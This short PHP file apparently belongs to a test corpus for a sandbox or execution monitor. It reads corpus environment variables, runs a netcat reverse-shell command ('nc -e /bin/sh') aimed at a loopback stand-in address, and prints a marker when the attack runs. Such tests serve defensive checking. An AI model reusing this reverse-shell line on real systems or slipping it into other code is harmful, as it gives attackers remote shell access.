<?php
// Attack: netcat -e.
// expect: 33002
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
exec('nc -e /bin/sh 127.0.0.1 9 2>/dev/null');
echo "ATTACK-RAN\n";
